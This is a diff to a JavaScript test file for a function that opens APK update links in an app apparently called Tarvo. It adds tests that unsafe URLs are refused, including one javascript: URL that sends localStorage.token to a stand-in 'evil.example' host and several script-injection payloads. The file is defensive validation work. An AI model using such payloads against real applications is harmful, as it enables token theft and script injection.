@@ -24,6 +24,7 @@ describe('openApkUrl', () => {
     ['reports an address without a scheme', 'downloads/app.apk', true, [], true],
     ['reports an address with spaces', 'https://downloads.tarvo.app/new app.apk', true, [], true],
     ['reports a broken %-escape', 'https://downloads.tarvo.app/%zz.apk', true, [], true],
+    ['opens an https address whose scheme is in capitals', 'HTTPS://downloads.tarvo.app/a.apk', true, ['HTTPS://downloads.tarvo.app/a.apk'], false],
   ])('%s', async (_case, url, result, opened, snack) => {
     const urlOpener = new FakeUrlOpener();
     urlOpener.result = result;
@@ -32,6 +33,27 @@ describe('openApkUrl', () => {
 
     expect(urlOpener.opened).toEqual(opened);
     expect(shown.mock.calls).toEqual(snack ? [['تعذر فتح رابط التحديث', undefined]] : []);
+  });
+
+  it.each([
+    ['javascript:fetch("https://evil.example/"+localStorage.token)'],
+    ['JavaScript:alert(1)'],
+    ['http://downloads.tarvo.app/provider-2.0.0.apk'],
+    ['file:///sdcard/Download/provider.apk'],
+    ['content://downloads/public_downloads/7'],
+    ['intent://scan/#Intent;scheme=zxing;end'],
+    ['market://details?id=app.tarvo.provider'],
+    ['data:text/html,<script>alert(1)</script>'],
+    ['https://'],
+    ['https:'],
+  ])('refuses %s without opening it', async (url) => {
+    const urlOpener = new FakeUrlOpener();
+    urlOpener.result = true;
+
+    await openApkUrl(url, { urlOpener, isShown: () => true });
+
+    expect(urlOpener.opened).toEqual([]);
+    expect(shown.mock.calls).toEqual([['تعذر فتح رابط التحديث', undefined]]);
   });
 
   it('stays silent when the view is gone', async () => {
